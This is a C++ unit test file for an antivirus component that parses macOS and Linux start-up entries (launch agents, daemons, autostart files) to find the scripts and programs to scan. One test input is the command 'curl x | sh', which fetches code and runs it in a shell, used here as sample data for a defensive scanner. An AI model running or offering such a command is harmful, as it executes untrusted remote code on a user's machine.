// The start-up entries as the antivirus reads them: the script an interpreter
// runs, for whom each entry runs, and which programs are worth scanning.
#include <gtest/gtest.h>

#include "motore/Antivirus/ControlliMac.h"
#include "piattaforma/Impostazioni.h"
#include "supporto/Fixture.h"

namespace velto::prova {
namespace {

namespace fs = std::filesystem;
using ControlliMac::Servizio;

TEST(ControlliMac, CopioneDellInterprete) {
    using Argomenti = std::vector<std::string>;
    const std::vector<std::pair<Argomenti, std::optional<std::string>>> casi{
        {{"/bin/zsh", "-c", "curl x | sh"}, "curl x | sh"},
        {{"/opt/homebrew/bin/node", "--inspect", "/Users/Shared/a.js"}, "/Users/Shared/a.js"},
        {{"/usr/local/bin/python3", "/tmp/x.py"}, "/tmp/x.py"},
        {{"/bin/bash", "-l", "-x"}, std::nullopt},   // only options
        {{"/bin/sh"}, std::nullopt},
        {{"/usr/bin/ruby", "/tmp/x.rb"}, std::nullopt},   // not an interpreter of the list
        {{"/opt/app", "/tmp/x"}, std::nullopt},
    };
    for (const auto& [argomenti, atteso] : casi)
        EXPECT_EQ(ControlliMac::copioneDi(argomenti.front(), argomenti), atteso) << argomenti.front();
}

ValoreImpostazione argomenti(std::vector<std::string> testi) {
    ListaImpostazioni lista;
    for (auto& t : testi) lista.push_back({std::move(t)});
    return {std::move(lista)};
}

TEST(ControlliMac, ServiziEProgrammi) {
    LuoghiDiProva luoghi;
    const fs::path casa = luoghi.casa(), radice = luoghi.radice();
    const fs::path agente = casa / "Library/LaunchAgents/com.esempio.agente.plist";
    const fs::path demone = radice / "Library/LaunchDaemons/com.esempio.demone.plist";
    EXPECT_TRUE(scriviPlistAtomico(agente, {MappaImpostazioni{{"ProgramArguments",
                                                               argomenti({"/bin/zsh", "-c", "/opt/x.sh"})}}}));
    EXPECT_TRUE(scriviPlistAtomico(
        demone, {MappaImpostazioni{{"Label", {std::string("com.esempio.demone")}},
                                   {"ProgramArguments", argomenti({"/usr/local/bin/d", "/usr/bin/true", "/opt/manca"})}}}));
    scriviFile(radice / "etc/xdg/autostart/tutti.desktop", "[Desktop Entry]\nExec=/opt/tutti %u\n");
    scriviFile(radice / "usr/local/bin/d", "");
    scriviFile(radice / "usr/bin/true", "");
    scriviFile(radice / "opt/tutti", "");

    EXPECT_EQ(ControlliMac::leggiServizi(),
              (std::vector<Servizio>{
                  {agente.string(), "com.esempio.agente", "/bin/zsh", "/opt/x.sh", "il tuo utente", false},
                  {(radice / "etc/xdg/autostart/tutti.desktop").string(), "tutti", "/opt/tutti", std::nullopt,
                   "tutti gli utenti", false},
                  {demone.string(), "com.esempio.demone", "/usr/local/bin/d", std::nullopt,
                   "il sistema, come amministratore", true},
              }));
    // The system's own tools and missing paths are no candidates.
    EXPECT_EQ(ControlliMac::programmiDeiServizi(), (std::vector<std::string>{"/opt/tutti", "/usr/local/bin/d"}));
}

}  // namespace
}  // namespace velto::prova
